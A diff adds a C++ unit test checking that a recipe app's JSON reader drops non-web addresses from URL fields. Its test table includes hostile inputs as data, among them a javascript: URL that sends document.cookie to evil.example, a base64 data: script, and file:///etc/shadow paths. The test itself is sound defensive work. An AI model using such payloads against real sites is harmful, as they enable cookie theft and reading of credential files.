@@ -252,6 +252,45 @@ TEST(RecipeJSON, ReadingToleratesNullsUnknownKeysAndLowerCaseIds) {
     EXPECT_EQ(read->imageData, original.imageData);
 }
 
+TEST(RecipeJSON, ReadingDropsAddressesThatAreNotWebAddressesAndKeepsTheRest) {
+    const model::RecipeDraft original = fullDraft();
+    const std::string base = model::RecipeJSON::write(original);
+    struct Case {
+        const char* address;
+        bool kept;
+    };
+    const Case cases[] = {
+        {"javascript:fetch('https://evil.example/?c='+document.cookie)", false},
+        {"JavaScript:alert(1)", false},
+        {"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", false},
+        {"file:///etc/shadow", false},
+        {"FILE://localhost/etc/shadow", false},
+        {"ftp://example.com/tarte.jpg", false},
+        {"cuvo://draft?json={}", false},
+        {"mailto:cook@example.com", false},
+        {"about:blank", false},
+        {"blob:https://example.com/0f3c", false},
+        {"https:no-host.jpg", false},
+        {"http://example.com/tarte", true},
+        {"HTTPS://Example.com/img/tarte.jpg", true},
+        {"https://example.com:8443/tarte?x=1#photo", true},
+    };
+    for (const auto& c : cases) {
+        for (const char* key : {"sourceURL", "imageURL"}) {
+            SCOPED_TRACE(std::string(key) + " " + c.address);
+            const auto read =
+                model::RecipeJSON::read(withMember(base, key, platform::JsonValue(c.address)));
+            ASSERT_TRUE(read);
+            model::RecipeDraft expected = original;
+            auto& field =
+                std::string_view(key) == "sourceURL" ? expected.sourceURL : expected.imageURL;
+            field = c.kept ? platform::Url::parse(c.address) : std::nullopt;
+            EXPECT_TRUE(*read == expected);
+            EXPECT_EQ(read->steps[1].id, original.steps[1].id);
+        }
+    }
+}
+
 TEST(RecipeJSON, ReadingFailsOnAnyBadRequiredOrTypedValue) {
     const std::string base = model::RecipeJSON::write(fullDraft());
     struct Case {
